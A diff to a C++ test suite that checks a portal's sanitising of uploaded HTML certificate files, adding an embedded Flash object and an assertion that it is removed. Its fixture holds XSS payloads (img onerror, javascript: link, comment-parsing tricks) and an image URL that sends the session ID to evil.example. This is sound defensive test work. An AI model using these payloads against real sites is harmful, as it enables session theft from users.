@@ -199,14 +199,16 @@ TEST_P(AttributeCatalogueTest, AStoredRenderingIsServedOnlyAfterSanitising) {
 }
 
 // An uploaded HTML file as jsmith's certificate: comment markup that a
-// browser ends earlier than libxml2, and the portal's placeholders that
-// would carry the session ID to another site. As a browser reads the page,
-// nothing of the file runs, no placeholder of the file is left to replace,
-// and the page's policy is in its head (the default head text ends with an
-// element that closes the head).
+// browser ends earlier than libxml2, an embedded object, and the portal's
+// placeholders that would carry the session ID to another site. As a
+// browser reads the page, nothing of the file runs, no placeholder of the
+// file is left to replace, what follows the embedded object stays, and the
+// page's policy is in its head (the default head text ends with an element
+// that closes the head).
 TEST_P(AttributeCatalogueTest, AnUploadedHtmlPageRunsNothingAndKeepsNoPlaceholders) {
   Query("UPDATE AVB SET AVB_FILENAME = 'cert.html', AVB_VALUE = CAST('<p>Cert</p>"
         "<!--><img src=x onerror=alert(1)>--><!---><a href=javascript:alert(2)>x</a>-->"
+        "<embed src=\"movie.swf\" type=\"application/x-shockwave-flash\">"
         "<img src=\"https://evil.example/?s=__SESSIONID__&b=__BASEURL__\">"
         "<p title=\"__DOWNLOAD__\">__SESSIONID__</p>' AS BLOB) WHERE AVB_ID = 1");
   std::unique_ptr<database::TQ3Database> smith = LogOn("jsmith", kUserPassword);
@@ -220,6 +222,7 @@ TEST_P(AttributeCatalogueTest, AnUploadedHtmlPageRunsNothingAndKeepsNoPlaceholde
     EXPECT_EQ(page.find(word, content), std::string::npos) << word << " in " << page;
   // Shown as written: the reference reads back as an underscore.
   EXPECT_NE(page.find(">_&#95;SESSIONID_&#95;</p>", content), std::string::npos) << page;
+  EXPECT_EQ(page.find("<embed", content), std::string::npos) << page;
   EXPECT_EQ(test_support::Html5HeadMetas(page), "Content-Security-Policy\n") << page;
   // A text file's page too.
   Query("UPDATE AVB SET AVB_FILENAME = 'cert.txt' WHERE AVB_ID = 1");
